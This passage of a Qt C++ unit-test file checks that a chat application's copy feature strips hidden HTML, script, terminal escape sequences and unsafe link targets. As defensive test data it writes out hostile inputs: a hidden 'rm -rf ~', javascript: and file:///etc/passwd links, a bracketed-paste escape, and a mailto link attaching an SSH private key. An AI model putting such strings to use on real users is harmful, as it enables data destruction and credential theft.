                << QStringLiteral("Install it:\n<!-- %1 -->\n```bash\n./install.sh --user\n```\n<script>\n%2\n</script>\n"
                                  "<div hidden>rm -rf ~</div>\n\nDone.")
                       .arg(curl, pwned)
                << QStringLiteral("Install it:\n./install.sh --user\n\nDone.") << QStringList{curl, pwned, QStringLiteral("rm -rf")};
            QTest::addRow("%s: comment over several lines", road)
                << road << QStringLiteral("Run:\n\n<!--\n%1\n-->\n\n    make install\n").arg(curl)
                << QStringLiteral("Run:\n\nmake install") << QStringList{curl, QStringLiteral("<!--")};
            QTest::addRow("%s: inline tags and comments", road)
                << road << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String> <!-- %1 --> then <span hidden>%2</span>go.").arg(curl, pwned)
                << QStringLiteral("Press Ctrl for Vec  then %1go.").arg(pwned)
                << QStringList{curl, QStringLiteral("<kbd>"), QStringLiteral("<span")};
            QTest::addRow("%s: HTML block in a list item and a quote", road)
                << road << QStringLiteral("- <script>%1</script>\n- two\n\n> <!-- %2 -->\n> quoted").arg(pwned, curl)
                << QStringLiteral("-\n- two\n\nquoted") << QStringList{curl, pwned};
            QTest::addRow("%s: reference definition's title", road)
                << road << QStringLiteral("See [the docs][d].\n\n[d]: https://example.com/d \"%1\"\n\nEnd.").arg(curl)
                << QStringLiteral("See the docs.\n\nEnd.") << QStringList{curl};
        }
    }

    void copyHoldsOnlyWhatTheViewShows()
    {
        QFETCH(QString, road);
        QFETCH(QString, answer);
        QFETCH(QString, plain);
        QFETCH(QStringList, hidden);
        const std::unique_ptr<QMimeData> md = copiedBy(road, answer);
        QVERIFY(md);
        QCOMPARE(md->text(), plain);
        QTextDocument shown;
        MarkdownDocument::build(&shown, TextProcessingService::formatForMarkdown(answer));
        for (const QString &h : hidden) {
            QVERIFY2(!shown.toPlainText().contains(h), qPrintable(h));
            QVERIFY2(!md->html().contains(h.toHtmlEscaped()), qPrintable(h + QLatin1Char('\n') + md->html()));
            QVERIFY2(!md->data(QStringLiteral("text/rtf")).contains(h.toLatin1()), qPrintable(h));
        }
    }

    // Both copies give the same text for the same content: list items with their markers as the
    // view draws them, a table's rows as cells parted by tabs, code lines as written, and the
    // written answer's lines and blank lines.
    void bothCopiesGiveTheSameText_data()
    {
        QTest::addColumn<QString>("road");
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("plain");
        const QString lists = QStringLiteral("Steps:\n1. first\n2. second\n   - nested a\n   - nested b\n3. third\n\n- one\n- two");
        for (const char *road : {"button", "selection"}) {
            QTest::addRow("%s: numbered, bulleted and nested lists", road) << road << lists << lists;
            QTest::addRow("%s: markers as the view draws them", road)
                << road << QStringLiteral("* star\n* more\n\n1) one\n2) two\n\n- [ ] to do\n- [X] done")
                << QStringLiteral("- star\n- more\n\n1. one\n2. two\n\n- [ ] to do\n- [x] done");
            QTest::addRow("%s: a list numbered from 7", road) << road << QStringLiteral("7. seven\n8. eight") << QStringLiteral("7. seven\n8. eight");
            QTest::addRow("%s: table", road) << road << QStringLiteral("| name | value |\n|---|---|\n| **a** | `b` |\n| c | d e |")
                                            << QStringLiteral("name\tvalue\na\tb\nc\td e");
            QTest::addRow("%s: heading, rule, quote and code", road)
                << road << QStringLiteral("# Title\nIntro text.\n\n***\n\n> quoted line\n\n```sh\nmake\n\nmake install\n```\nDone.")
                << QStringLiteral("Title\nIntro text.\n\n---\n\nquoted line\n\nmake\n\nmake install\nDone.");
            QTest::addRow("%s: code in a list item", road)
                << road << QStringLiteral("1. Install:\n   ```sh\n   pip install x\n   ```\n2. Run it.")
                << QStringLiteral("1. Install:\npip install x\n2. Run it.");
            QTest::addRow("%s: blank lines over what the copy leaves out", road)
                << road << QStringLiteral("## Title\n\n<!-- a comment -->\n```sh\nls\n```\nThen:\n<!-- another -->\n\n    make")
                << QStringLiteral("Title\n\nls\nThen:\n\nmake");
            QTest::addRow("%s: lines and paragraphs", road) << road << QStringLiteral("First line\nsecond *line*\n\n\nNew paragraph")
                                                           << QStringLiteral("First line\nsecond line\n\nNew paragraph");
            QTest::addRow("%s: an address the tool formatter named", road)
                << road << QStringLiteral("See [example.com](https://example.com/path) now.") << QStringLiteral("See https://example.com/path now.");
            // Inside one list or quote too, the written answer's blank lines and indentation stay.
            QTest::addRow("%s: a loose list", road) << road << QStringLiteral("- one\n\n- two\n\n- three")
                                                   << QStringLiteral("- one\n\n- two\n\n- three");
            QTest::addRow("%s: a table in a list item", road)
                << road << QStringLiteral("1. Table:\n\n   | a | b |\n   |---|---|\n   | 1 | 2 |\n2. After")
                << QStringLiteral("1. Table:\n\n   a\tb\n   1\t2\n2. After");
            QTest::addRow("%s: paragraphs of a quote", road) << road << QStringLiteral("> para one\n>\n> para two\n\nafter")
                                                            << QStringLiteral("para one\n\npara two\n\nafter");
            QTest::addRow("%s: a further paragraph of an item", road)
                << road << QStringLiteral("- item\n\n  second paragraph\n- next") << QStringLiteral("- item\n\n  second paragraph\n- next");
        }
    }

    void bothCopiesGiveTheSameText()
    {
        QFETCH(QString, road);
        QFETCH(QString, answer);
        QFETCH(QString, plain);
        const std::unique_ptr<QMimeData> md = copiedBy(road, answer);
        QVERIFY(md);
        QCOMPARE(md->text(), plain);
        QTextDocument fromHtml;
        fromHtml.setHtml(md->html());
        QCOMPARE(fromHtml.toPlainText(), plain);
    }

    // The control characters the view draws as nothing (C0 but tab and line feed, DEL, C1) are in
    // no form of either copy: an escape sequence pasted into a terminal would act there
    // ("ESC[201~" ends a bracketed paste). Tabs and line feeds stay.
    void copyLeavesOutControlCharacters_data()
    {
        QTest::addColumn<QString>("road");
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("plain");
        const QString controls = QStringLiteral("\x07\x1b[201~\x08\x7f\u0085\u009b\x01\x0b\x0c");
        for (const char *road : {"button", "selection"}) {
            QTest::addRow("%s: prose", road) << road << QStringLiteral("Bell: %1done").arg(controls) << QStringLiteral("Bell: [201~done");
            QTest::addRow("%s: code block", road)
                << road << QStringLiteral("```\necho a%1\tb\n```").arg(controls) << QStringLiteral("echo a[201~\tb");
            QTest::addRow("%s: code span, link and cell", road)
                << road << QStringLiteral("`x%1y` [l%2k](https://a.example/)\n\n| a%1 | b |\n|---|---|\n| c | d |").arg(controls, controls.left(2))
                << QStringLiteral("x[201~y lk\n\na[201~\tb\nc\td");
        }
    }

    void copyLeavesOutControlCharacters()
    {
        QFETCH(QString, road);
        QFETCH(QString, answer);
        QFETCH(QString, plain);
        const std::unique_ptr<QMimeData> md = copiedBy(road, answer);
        QVERIFY(md);
        QCOMPARE(md->text(), plain);
        const QString html = md->html();
        const QByteArray rtf = md->data(QStringLiteral("text/rtf"));
        QVERIFY(!html.isEmpty() && !rtf.isEmpty());
        for (const char16_t c : {0x01, 0x07, 0x08, 0x0b, 0x0c, 0x1b, 0x7f, 0x85, 0x9b}) {
            QVERIFY2(!html.contains(QChar(c)), qPrintable(QString::number(c, 16)));
            QVERIFY2(c >= 0x80 ? !rtf.contains("\\u" + QByteArray::number(c) + '?') : !rtf.contains(char(c)),
                     qPrintable(QString::number(c, 16)));
        }
    }

    void renderLine_data()
    {
        // The styled form of a copy, run by run. Runs as "text/kind" where kind is p (plain), b
        // (bold), i (italic), c (code span), l (link), h15/h18/h22 (headings) and f (a line of a
        // code block).
        QTest::addColumn<QString>("line");
        QTest::addColumn<QStringList>("runs");
        QTest::newRow("h3") << "### Title" << QStringList{"Title/h15"};
        QTest::newRow("h2") << "## Title" << QStringList{"Title/h18"};
        QTest::newRow("h1") << "# Title" << QStringList{"Title/h22"};
        QTest::newRow("no space no heading") << "#Title" << QStringList{"#Title/p"};
        QTest::newRow("bare fence") << "```" << QStringList{};
        QTest::newRow("fence with language") << "```python" << QStringList{};
        QTest::newRow("code block line") << "```python\nx_y = *z*\n```" << QStringList{"x_y = *z*/f"};
        QTest::newRow("bold in the middle") << "Hello **world** end" << QStringList{"Hello /p", "world/b", " end/p"};
        QTest::newRow("lone asterisk") << "5 * 3 = 15" << QStringList{"5 * 3 = 15/p"};
        QTest::newRow("link") << "see [Docs](x)" << QStringList{"see /p", "Docs/l"};
        QTest::newRow("italic") << "an *idea*" << QStringList{"an /p", "idea/i"};
        QTest::newRow("spans in line order") << "a `x` **b**" << QStringList{"a /p", "x/c", " /p", "b/b"};
        QTest::newRow("not a link without adjacent parenthesis")
            << "[a] b (c)" << QStringList{"[a] b (c)/p"};
        QTest::newRow("empty") << "" << QStringList{};
    }

    void renderLine()
    {
        QFETCH(QString, line);
        QFETCH(QStringList, runs);
        const AttributedText t = copyOf(line);
        QStringList got;
        for (const AttributedRun &r : t.runs()) {
            QString kind = QStringLiteral("p");
            if (r.link)
                kind = QStringLiteral("l");
            else if (r.background.isValid())
                kind = r.font.weight() == QFont::Medium ? QStringLiteral("c") : QStringLiteral("f");
            else if (r.font.pixelSize() != 13)
                kind = QStringLiteral("h%1").arg(r.font.pixelSize());
            else if (r.font.italic())
                kind = QStringLiteral("i");
            else if (r.font.weight() == QFont::Bold)
                kind = QStringLiteral("b");
            got << r.text + QLatin1Char('/') + kind;
        }
        QCOMPARE(got, runs);
    }

    void runAttributes()
    {
        const AttributedText t = copyOf(QStringLiteral("[Docs](https://example.com) `c` x"));
        QCOMPARE(t.runs().size(), 4);
        const AttributedRun &link = t.runs()[0];
        QVERIFY(link.underline);
        QCOMPARE(link.foreground, AttributedText::linkColor());
        QCOMPARE(*link.link, QUrl(QStringLiteral("https://example.com")));
        QCOMPARE(link.font.weight(), QFont::Medium);
        const AttributedRun &code = t.runs()[2];
        QCOMPARE(code.foreground, AttributedText::codeColor());
        QCOMPARE(code.font.pixelSize(), 12);
        const AttributedRun &plain = t.runs()[3];
        QCOMPARE(plain.foreground, AttributedText::labelColor());
        QVERIFY(!plain.background.isValid());
        QVERIFY(!plain.underline);
        QVERIFY(!plain.link);
    }

    void linesKeepTheirBreaks()
    {
        AttributedText t = copyOf(QStringLiteral("a\nb"));
        QCOMPARE(t.plainText(), QStringLiteral("a\nb"));
        QCOMPARE(t.runs().size(), 3);
        QCOMPARE(t.runs()[1].text, QStringLiteral("\n"));
        t = copyOf(QStringLiteral("a\r\nb\n"));
        QCOMPARE(t.plainText(), QStringLiteral("a\nb"));
    }

    void rtfWriter()
    {
        const AttributedText t = copyOf(
            QString::fromUtf8("# Big\nPlain {x} \\ caf\u00e9 😀 **bold** *it* [Docs](https://example.com/a?q=1)"));
        const QByteArray rtf = RtfWriter::write(t);
        QVERIFY(rtf.startsWith("{\\rtf1\\ansi"));
        QVERIFY(rtf.endsWith('}'));
        QVERIFY(rtf.contains("\\fs44\\b"));   // 22 px heading, bold
        QVERIFY(rtf.contains("\\fs26\\b0\\i0\\ulnone")); // plain 13 px
        QVERIFY(rtf.contains("\\b\\i0\\ulnone\\cf1 bold}"));
        QVERIFY(rtf.contains("\\b0\\i\\ulnone\\cf1 it}"));
        QVERIFY(rtf.contains("Plain \\{x\\} \\\\ caf\\u233?"));
        QVERIFY(rtf.contains("\\u-10179?\\u-8704?")); // the emoji as its two UTF-16 units
        QVERIFY(rtf.contains("{\\field{\\*\\fldinst{HYPERLINK \"https://example.com/a?q=1\"}}{\\fldrslt{"));
        QVERIFY(rtf.contains("\\ul\\cf2 Docs}"));
        QVERIFY(rtf.contains("{\\colortbl;\\red0\\green0\\blue0;\\red0\\green122\\blue255;}"));
        // Braces balance, so readers see one well-formed group.
        int depth = 0;
        for (int i = 0; i < rtf.size(); ++i) {
            if (rtf[i] == '\\') {
                ++i;
                continue;
            }
            depth += rtf[i] == '{' ? 1 : rtf[i] == '}' ? -1 : 0;
            QVERIFY(depth >= 0);
        }
        QCOMPARE(depth, 0);
    }

    void htmlForm()
    {
        const AttributedText t = copyOf(QStringLiteral("a<b & c **y**\n[ok](https://a.com) [bad](javascript:alert(1))"));
        const QString html = QString::fromUtf8(*attributedStringToHTMLData(t));
        QVERIFY(html.contains(QStringLiteral("a&lt;b &amp; c")));
        QVERIFY(html.contains(QStringLiteral("font-weight: 700")));
        QVERIFY(html.contains(QStringLiteral("<br>")));
        QVERIFY(html.contains(QStringLiteral("<a href=\"https://a.com\">")));
        QVERIFY(!html.contains(QStringLiteral("javascript")));
    }

    // The HTML and the RTF form of a copy follow one link rule: a target the application would
    // not open itself is dropped from both, and the link's text stays in both.
    void copyFormsShareOneLinkRule_data()
    {
        QTest::addColumn<QString>("target");
        QTest::addColumn<bool>("kept");
        QTest::newRow("https") << "https://a.com/p?q=1" << true;
        QTest::newRow("http") << "http://a.com" << true;
        QTest::newRow("mailto") << "mailto:me@a.com" << true;
        QTest::newRow("javascript") << "javascript:alert(1)" << false;
        QTest::newRow("javascript upper case") << "JavaScript:alert(1)" << false;
        QTest::newRow("file") << "file:///etc/passwd" << false;
        QTest::newRow("data") << "data:text/html,x" << false;
        QTest::newRow("relative") << "docs/x" << false;
    }

    void copyFormsShareOneLinkRule()
    {
        QFETCH(QString, target);
        QFETCH(bool, kept);
        const AttributedText t = copyOf(QStringLiteral("see [Docs](%1) end").arg(target));
        const QString html = QString::fromUtf8(*attributedStringToHTMLData(t));
        const QByteArray rtf = RtfWriter::write(t);
        QCOMPARE(html.contains(QLatin1String("<a href=")), kept);
        QCOMPARE(rtf.contains("HYPERLINK"), kept);
        const QString scheme = target.section(QLatin1Char(':'), 0, 0);
        if (!kept && target.contains(QLatin1Char(':'))) {
            QVERIFY(!html.contains(scheme, Qt::CaseInsensitive));
            QVERIFY(!QString::fromLatin1(rtf).contains(scheme, Qt::CaseInsensitive));
        }
        QVERIFY(html.contains(QLatin1String(">Docs</span>")));
        QVERIFY(rtf.contains(" Docs}"));
    }

    // A copied mail link is the one the application's opener opens (by either copy): its
    // addresses and subject, never a body, copies or an attachment the user did not see.
    void copiedMailLinkIsTheOneTheOpenerOpens_data()
    {
        QTest::addColumn<QString>("road");
        QTest::addColumn<QString>("link");
        for (const char *road : {"button", "selection"}) {
            QTest::addRow("%s: body, blind copy and attachment", road)
                << road << "mailto:a@example.com?subject=Hi%20there&body=run%20this&bcc=b@example.com&attach=/home/u/.ssh/id_rsa";
            QTest::addRow("%s: names in upper case", road) << road << "MAILTO:a@example.com?BODY=x&Attach=y";
            QTest::addRow("%s: recipients in fields only", road) << road << "mailto:?to=a@example.com&cc=b@example.com";
            QTest::addRow("%s: a web link keeps its query", road) << road << "https://a.example/p?body=x&attach=y";
        }
    }

    void copiedMailLinkIsTheOneTheOpenerOpens()
    {
        QFETCH(QString, road);
        QFETCH(QString, link);
        QString opened;
        UrlOpener::setHandler([&](const QUrl &url) {
            opened = QString::fromUtf8(url.toEncoded());
            return true;
        });
        auto restore = qScopeGuard([] { UrlOpener::setHandler({}); });
        QVERIFY(UrlOpener::open(QUrl(link, QUrl::StrictMode)));
        const std::unique_ptr<QMimeData> md = copiedBy(road, QStringLiteral("Write [to us](%1) today.").arg(link));
        const QString html = md->html();
        const QString rtf = QString::fromLatin1(md->data(QStringLiteral("text/rtf")));
        QVERIFY2(html.contains(QStringLiteral("<a href=\"%1\">").arg(opened.toHtmlEscaped())), qPrintable(opened + QLatin1Char('\n') + html));
        QVERIFY2(rtf.contains(QStringLiteral("HYPERLINK \"%1\"").arg(opened)), qPrintable(opened + QLatin1Char('\n') + rtf));
        if (link.startsWith(QLatin1String("mailto"), Qt::CaseInsensitive)) {
            for (const QString &field : {QStringLiteral("body="), QStringLiteral("bcc="), QStringLiteral("attach="), QStringLiteral("cc=")}) {
                QVERIFY(!html.contains(field, Qt::CaseInsensitive));
                QVERIFY(!rtf.contains(field, Qt::CaseInsensitive));
            }
        }
        QCOMPARE(md->text(), QStringLiteral("Write to us today."));
    }

    void richCopyPutsOneItemWithThreeForms()
    {
        QClipboard *cb = QGuiApplication::clipboard();
        cb->clear();
        ClipboardService::copyRichText(QStringLiteral("**Hi** there"), QStringLiteral("**Hi** there"), cb);
        const QMimeData *md = cb->mimeData();
        QVERIFY(md);
        QCOMPARE(md->text(), QStringLiteral("Hi there"));
        QVERIFY(md->hasHtml());
        QVERIFY(md->html().contains(QStringLiteral(">Hi</span>")));
        QVERIFY(md->data(QStringLiteral("text/rtf")).startsWith("{\\rtf1"));
    }
};

TAVO_TEST_MAIN(ChatTextTest)
#include "tst_chattext.moc"
